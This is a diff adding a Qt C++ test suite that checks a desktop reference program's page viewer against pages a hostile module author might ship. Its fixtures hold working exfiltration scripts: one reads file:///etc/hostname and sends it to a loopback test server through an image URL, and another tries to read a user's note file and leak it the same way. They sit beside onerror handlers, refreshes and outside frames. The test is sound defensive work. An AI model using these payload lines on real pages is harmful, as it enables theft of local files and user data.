@@ -1,0 +1,265 @@
+// What the pages of the program's views may do, tried as a hostile module
+// author would: a dictionary entry, a library book page, a module's front
+// page, a page of the user's and the personal library's index, each laden
+// with scripts, an onerror handler, outside images, style sheets, frames
+// and a refresh aimed at a small server on the loopback address. None of
+// them reaches the server or leaves a trace of a script, while the page's
+// own local image and style sheet still load. The shipped pages of the
+// "Script" menu keep their scripts but read nothing outside their folder,
+// and the base-64 tool still encodes its image.
+
+#include "windows/reference/reference_test.h"
+#include "windows/reference/serveur_local.h"
+
+#include "app/ui/pageslivrees.h"
+#include "desktop/restauration.h"
+#include "library/catalogue_livres.h"
+#include "library/ui/fenbook.h"
+#include "modules/compilateur.h"
+#include "tools/fichiers.h"
+#include "windows/reading/pagevue.h"
+#include "windows/reference/fendictionnaire.h"
+#include "windows/reference/fennavigation.h"
+#include "windows/reference/fenwebimprimer.h"
+
+#include <QImage>
+#include <QSignalSpy>
+#include <QWebSettings>
+#include <QWebElement>
+#include <QWebFrame>
+
+namespace {
+
+constexpr int LIVRE = 416;
+constexpr int ACCUEIL = 27;
+
+// A page that tries every way out it can think of: reading a local file
+// and sending it away from a script, an onerror handler, a refresh, outside
+// style sheets, images and frames. Its own image (300×200) and style sheet
+// sit beside it.
+QByteArray PageHostile(const ServeurLocal& serveur)
+{
+    const QByteArray hote = serveur.Adresse("").toString().toUtf8();
+    return "<html><head><title>Hostile</title>\n"
+           "<meta http-equiv=\"refresh\" content=\"0;url=" + hote + "/rafraichi\">\n"
+           "<link rel=\"stylesheet\" href=\"" + hote + "/feuille.css\">\n"
+           "<link rel=\"stylesheet\" href=\"locale.css\">\n"
+           "<script>var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/hostname', false); x.send();"
+           "new Image().src = '" + hote + "/modleak?d=' + encodeURIComponent(x.responseText);"
+           "document.title = 'pris';</script>\n"
+           "</head><body><h3>Entr\xc3\xa9" "e</h3>\n"
+           "<img src=\"x\" onerror=\"document.title = 'onerror'; new Image().src = '" + hote + "/onerror'\">\n"
+           "<img id=\"locale\" src=\"locale.png\">\n<div id=\"marque\">marque</div>\n"
+           "<img src=\"" + hote + "/image.png\">\n"
+           "<iframe src=\"" + hote + "/cadre.html\"></iframe>\n"
+           "<object data=\"" + hote + "/objet\"></object>\n"
+           "<video src=\"" + hote + "/video\" autoplay></video>\n"
+           "<p style=\"background: url(" + hote + "/fond.png)\">fin</p>\n"
+           "</body></html>";
+}
+
+// The page's own image and style sheet, in `dossier`.
+bool EcrireVoisins(const QString& dossier)
+{
+    QImage image(300, 200, QImage::Format_RGB32);
+    image.fill(Qt::blue);
+    return QDir().mkpath(dossier) && image.save(dossier + "/locale.png")
+        && Ecrire(dossier + "/locale.css", "#marque { width: 123px; }");
+}
+
+// A module compiled from a source folder of one page beside the front
+// page, as an author would with vmdev compile.
+void Compiler(int type, const QString& conteneur, const QString& entree, const QByteArray& page)
+{
+    const QString source = resDir + "/source" + QString::number(type);
+    QVERIFY(Ecrire(source + "/index.html", page));
+    QVERIFY(Ecrire(source + "/" + entree, page));
+    QStringList fichiers;
+    outils::ListeFichiersCompilation(source, fichiers);
+    QCOMPARE(outils::Compilation(type, false, conteneur, source, fichiers), 0);
+}
+
+// Waits for the page of `fenetre` to be loaded, and a little more for
+// whatever it might still try.
+bool Charge(FenLecture* fenetre)
+{
+    if (!fenetre || !fenetre->Vue())
+        return false;
+    QSignalSpy fin(fenetre->Vue(), &QWebView::loadFinished);
+    const bool charge = fin.wait(10000);
+    QTest::qWait(800);
+    return charge;
+}
+
+} // namespace
+
+class TestPageVue : public QObject
+{
+    Q_OBJECT
+private slots:
+    void initTestCase();
+    void pagesHostiles_data();
+    void pagesHostiles();
+    void pageLivreeScripts();
+    void pageLivreeDossier();
+    void enregistrementsHTML_data();
+    void enregistrementsHTML();
+    void base64();
+
+private:
+    ServeurLocal serveur;
+};
+
+void TestPageVue::initTestCase()
+{
+    QVERIFY(serveur.Demarrer());
+}
+
+void TestPageVue::pagesHostiles_data()
+{
+    QTest::addColumn<QString>("fenetre");
+    for (const char* f : {"entrée de dictionnaire", "page de livre", "page d'accueil de commentaire",
+                          "page HTML de l'utilisateur", "bibliothèque personnelle"})
+        QTest::newRow(f) << QString::fromUtf8(f);
+}
+
+void TestPageVue::pagesHostiles()
+{
+    QFETCH(QString, fenetre);
+    EnvironnementReference env;
+    serveur.demandes.clear();
+    const QByteArray hostile = PageHostile(serveur);
+    QTemporaryDir utilisateur;
+    FenLecture* f = nullptr;
+    QString dossierPage;
+    if (fenetre == QString::fromUtf8("entrée de dictionnaire")) {
+        Compiler(3, data::NomFichierDictionnaire(DIC), "A/ABBA.html", hostile);
+        f = OuvrirFenDictionnaire(DIC, "A", "ABBA");
+    } else if (fenetre == "page de livre") {
+        QDir().mkpath(resDir + "/livres");
+        Compiler(4, data::NomFichierBook(LIVRE), "001.html", hostile);
+        f = OuvrirFenBook(LIVRE, 1);
+    } else if (fenetre == "page d'accueil de commentaire") {
+        QVERIFY(Ecrire(data::NomFichierCommentaire(ACCUEIL), Conteneur({{"index.html", hostile}}, "commentary")));
+        f = OuvrirIndexCommentaire(ACCUEIL);
+    } else if (fenetre == QString::fromUtf8("page HTML de l'utilisateur")) {
+        dossierPage = utilisateur.path();
+        QVERIFY(EcrireVoisins(dossierPage));
+        QVERIFY(Ecrire(dossierPage + "/page.html", hostile));
+        f = OuvrirNavigation(dossierPage + "/page.html");
+    } else {
+        dossierPage = vm3Dir + "/bibliotheque";
+        QVERIFY(EcrireVoisins(dossierPage));
+        QVERIFY(Ecrire(dossierPage + "/index.html", hostile));
+        env.principale->Actions("Bibliotheque").first()->trigger();
+        f = env.FenetreSeule<FenNavigation>();
+    }
+    QVERIFY(f);
+    QVERIFY(Charge(f));
+
+    // Nothing reached the server, no script left a trace, the refresh
+    // left the page where it was.
+    QVERIFY2(serveur.demandes.isEmpty(), serveur.demandes.join(' ').constData());
+    const QString titre = f->Vue()->title();
+    QVERIFY2(titre != "pris" && titre != "onerror", qPrintable(titre));
+    QCOMPARE(f->Vue()->url().scheme(), QString("file"));
+    QVERIFY(!f->Vue()->page()->settings()->testAttribute(QWebSettings::JavascriptEnabled));
+
+    // What lies beside a user's page still loads.
+    if (!dossierPage.isEmpty()) {
+        QWebFrame* cadre = f->Vue()->page()->mainFrame();
+        // Far larger than the mark of an image that did not load.
+        const QSize image = cadre->findFirstElement("#locale").geometry().size();
+        QVERIFY2(qAbs(image.width() - 300) <= 1 && qAbs(image.height() - 200) <= 1,
+                 qPrintable(QStringLiteral("%1×%2").arg(image.width()).arg(image.height())));
+        QCOMPARE(cadre->findFirstElement("#marque").geometry().width(), 123);
+    }
+}
+
+void TestPageVue::pageLivreeScripts()
+{
+    // A shipped page of the "Script" menu, opened from its menu entry, runs
+    // its script in its window (its sized copy is what the window shows).
+    EnvironnementReference env;
+    const QString source = QStringLiteral(BUNDLE_RES_DIR) + "/scripts/Horloge digitale.html";
+    QVERIFY(Ecrire(resDir + "/scripts/Horloge digitale.html", Lire(source)));
+    env.principale->Actions("HorlogeDigitale").first()->trigger();
+    auto* f = env.FenetreSeule<FenWebImprimer>();
+    QVERIFY(f);
+    QCOMPARE(f->Page(), QString("scripts/Horloge digitale (taille).html"));
+    QVERIFY(Charge(f));
+    QVERIFY(f->Vue()->page()->settings()->testAttribute(QWebSettings::JavascriptEnabled));
+    QCOMPARE(f->Vue()->page()->mainFrame()->evaluateJavaScript("typeof afficher").toString(), QString("function"));
+}
+
+void TestPageVue::pageLivreeDossier()
+{
+    // A shipped page reads what lies in its folder, nothing outside it,
+    // and sends nothing out.
+    EnvironnementReference env;
+    serveur.demandes.clear();
+    QVERIFY(Ecrire(resDir + "/scripts/couleurs.js", "var couleurs = 'lues';"));
+    QVERIFY(Ecrire(vm3Dir + "/notes/GEN/001.html", "ma note"));
+    const QByteArray hote = serveur.Adresse("").toString().toUtf8();
+    QVERIFY(Ecrire(resDir + "/scripts/Horloge digitale.html",
+                   "<html><head><title>Horloge</title><script src=\"couleurs.js\"></script>"
+                   "<script src=\"../vm3/notes/GEN/001.html\"></script>"
+                   "<script>function lire(chemin) { try { var x = new XMLHttpRequest(); x.open('GET', chemin, false);"
+                   " x.send(); return x.responseText; } catch (e) { return 'refus'; } }\n"
+                   "var note = lire('../vm3/notes/GEN/001.html'); var voisin = lire('couleurs.js');"
+                   "new Image().src = '" + hote + "/fuite?d=' + note;</script></head><body></body></html>"));
+    auto* f = pageslivrees::OuvrirPageLivree("scripts/Horloge digitale.html");
+    QVERIFY(f);
+    QVERIFY(Charge(f));
+    QWebFrame* cadre = f->Vue()->page()->mainFrame();
+    QCOMPARE(cadre->evaluateJavaScript("couleurs").toString(), QString("lues"));
+    QCOMPARE(cadre->evaluateJavaScript("note").toString(), QString("refus"));
+    QVERIFY(serveur.demandes.isEmpty());
+}
+
+void TestPageVue::enregistrementsHTML_data()
+{
+    // A record may come with a shared desktop: only the pages of the
+    // "Script" and "A propos" menus get their scripts back.
+    QTest::addColumn<QByteArray>("fichier");
+    QTest::addColumn<bool>("scripts");
+    QTest::newRow("copie d'une page du menu") << QByteArray("scripts/Horloge digitale (taille).html") << true;
+    QTest::newRow("page montrée telle quelle") << QByteArray("scripts/Villes et villages d'Alsace.html") << true;
+    QTest::newRow("documentation") << QByteArray("html/documentation (taille).html") << true;
+    QTest::newRow("page du dossier sans copie") << QByteArray("scripts/Horloge digitale.html") << false;
+    QTest::newRow("autre page du dossier") << QByteArray("scripts/autre.html") << false;
+    QTest::newRow("page de resDir") << QByteArray("7.html") << false;
+}
+
+void TestPageVue::enregistrementsHTML()
+{
+    QFETCH(QByteArray, fichier);
+    QFETCH(bool, scripts);
+    EnvironnementReference env;
+    QVERIFY(Ecrire(resDir + "/" + QString::fromUtf8(fichier),
+                   "<html><head><title>Avant</title><script>document.title = 'Script';</script></head></html>"));
+    bureau::AfficherFichier("<fenetre>html</fenetre>\n<fichier>" + fichier + "</fichier>\n");
+    auto* f = env.FenetreSeule<FenWebImprimer>();
+    QVERIFY(f);
+    QVERIFY(Charge(f));
+    QCOMPARE(f->Vue()->title(), QString(scripts ? "Script" : "Avant"));
+}
+
+void TestPageVue::base64()
+{
+    // The tool's script draws the chosen image and reads it back: it still
+    // does, in the window the program opens for it.
+    EnvironnementReference env;
+    QTemporaryDir images;
+    const QString image = images.path() + "/point.png";
+    QImage pixel(2, 2, QImage::Format_RGB32);
+    pixel.fill(Qt::red);
+    QVERIFY(pixel.save(image));
+    auto* f = OuvrirBase64(image);
+    QVERIFY(f);
+    QTRY_VERIFY(f->Vue()->page()->mainFrame()->evaluateJavaScript("document.textarea.base64.value").toString().startsWith(
+        "<img src=\"data:image/png;base64,"));
+}
+
+QTEST_MAIN(TestPageVue)
+#include "tst_pagevue.moc"
